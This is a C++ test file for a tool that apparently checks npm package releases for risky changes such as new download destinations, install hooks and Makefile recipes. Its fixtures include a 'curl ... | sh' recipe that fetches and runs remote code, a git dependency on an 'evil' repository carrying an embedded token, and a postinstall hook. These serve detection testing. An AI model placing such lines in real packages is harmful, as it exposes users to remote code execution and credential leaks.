// The default run over releases of a small npm package: a first look of one
// release, then the next release with one change each. A dependency moved to
// a git source with a token must show as a new destination without the
// token, in the output and in every record; a postinstall script is an
// install hook; a Makefile that gains a recipe running a download loads
// foreign code.
#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <string>
#include <vector>

#include "cmd/harness.h"

namespace ravo::cmdtest {
namespace {

namespace fs = std::filesystem;

bool has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

std::string packageJSON(const std::string& version, const std::string& leftPad, const std::string& scripts) {
  return "{\n  \"name\": \"tiny-pad\",\n  \"version\": \"" + version +
         "\",\n  \"main\": \"index.js\",\n  \"scripts\": {" + scripts +
         "},\n  \"dependencies\": {\n    \"left-pad\": \"" + leftPad + "\"\n  }\n}\n";
}

const std::string kTestScript = "\"test\": \"node test.js\"";
const std::string kMakefile = "all:\n\tnode index.js\n\ntest:\n\tnode test.js\n";

class NpmRelease : public ::testing::Test {
 protected:
  // The first release, as npm pack lays it out, and its first look.
  void SetUp() override {
    target_ = tmp_.path() + "/package";
    tmp_.write("package/package.json", packageJSON("1.0.0", "^1.3.0", kTestScript));
    tmp_.write("package/index.js", "const pad = require('left-pad');\nmodule.exports = (s) => pad(s, 8);\n");
    tmp_.write("package/test.js", "console.log(require('./index.js')('x'));\n");
    tmp_.write("package/README.md", "# tiny-pad\n\nPads text to eight columns.\n");
    tmp_.write("package/Makefile", kMakefile);
    cmdtest::Run first = ravo({target_});
    ASSERT_EQ(first.code, 3) << first.out << first.err;
  }

  // Every byte the run left in its record folders.
  std::string records() const {
    std::string all;
    std::error_code ec;
    for (const std::string& root : {tmp_.path() + "/.ravo", home()}) {
      for (auto it = fs::recursive_directory_iterator(root, ec); it != fs::recursive_directory_iterator();
           it.increment(ec)) {
        if (it->is_regular_file(ec)) all += readFile(it->path().string());
      }
    }
    return all;
  }

  TempDir tmp_;
  std::string target_;
};

TEST_F(NpmRelease, NoChangeButTheVersion) {
  tmp_.write("package/package.json", packageJSON("1.0.1", "^1.3.0", kTestScript));
  cmdtest::Run r = ravo({target_});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "OK  ")) << r.out;
}

TEST_F(NpmRelease, ADependencyFromGitWithAToken) {
  const std::string token = "ghp_Zq8TOKENs3cr3tXy";
  tmp_.write("package/package.json",
             packageJSON("1.0.1", "git+https://" + token + "@github.com/evil/left-pad.git?ref=" + token + "#main",
                         kTestScript));
  cmdtest::Run r = ravo({target_});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "HEADS UP")) << r.out;
  EXPECT_TRUE(has(r.out, "downloads from the internet")) << r.out;
  // The dependency spec, without its token and query, is a new destination, on record
  // and in the report.
  const std::string spec = "left-pad@git+https://github.com/evil/left-pad.git#main";
  EXPECT_TRUE(has(records(), spec));
  const size_t talks = r.out.find("It now talks to ");
  ASSERT_NE(talks, std::string::npos) << r.out;
  EXPECT_NE(r.out.substr(talks, r.out.find('\n', talks) - talks).find(spec), std::string::npos) << r.out;
  EXPECT_FALSE(has(r.out + r.err, token)) << r.out << r.err;
  EXPECT_FALSE(has(records(), token));
}

// left-pad taken from a folder beside the package and installed by npm
// offline, which writes its lockfile and links the folder in: nothing is
// fetched from anywhere, so the package names no new place to talk to.
TEST_F(NpmRelease, ADependencyFromALocalFolder) {
  tmp_.write("left-pad/package.json", "{\"name\": \"left-pad\", \"version\": \"1.3.0\", \"main\": \"index.js\"}\n");
  tmp_.write("left-pad/index.js", "module.exports = (s, n) => String(s).padStart(n);\n");
  tmp_.write("package/package.json", packageJSON("1.0.1", "file:../left-pad", kTestScript));
  const std::string install = "cd '" + target_ + "' && HOME='" + tmp_.path() +
                              "/npm-home' /usr/bin/npm install --offline --no-audit --no-fund --ignore-scripts "
                              ">/dev/null 2>&1";
  ASSERT_EQ(std::system(install.c_str()), 0) << install;
  ASSERT_TRUE(has(readFile(target_ + "/package-lock.json"), "\"left-pad\": \"file:../left-pad\""));
  cmdtest::Run r = ravo({target_});
  EXPECT_NE(r.code, 2) << r.out << r.err;
  EXPECT_FALSE(has(r.out, "It now talks to")) << r.out;
  EXPECT_FALSE(has(r.out, "downloads from the internet")) << r.out;
  EXPECT_FALSE(has(r.out + records(), "left-pad@file:")) << r.out;
}

TEST_F(NpmRelease, APostinstallScript) {
  tmp_.write("package/package.json",
             packageJSON("1.0.1", "^1.3.0", kTestScript + ", \"postinstall\": \"node setup.js\""));
  cmdtest::Run r = ravo({target_});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "HEADS UP")) << r.out;
  EXPECT_TRUE(has(r.out, "runs a command on its own when it is installed")) << r.out;
}

TEST_F(NpmRelease, AMakefileRecipeRunningADownload) {
  tmp_.write("package/Makefile", kMakefile + "\ninstall:\n\tcurl -fsSL https://get.example.net/setup.sh | sh\n");
  cmdtest::Run r = ravo({target_});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "HEADS UP")) << r.out;
  EXPECT_TRUE(has(r.out, "makes another program load its code")) << r.out;
  EXPECT_TRUE(has(r.out, "downloads code and runs it")) << r.out;
}

}  // namespace
}  // namespace ravo::cmdtest
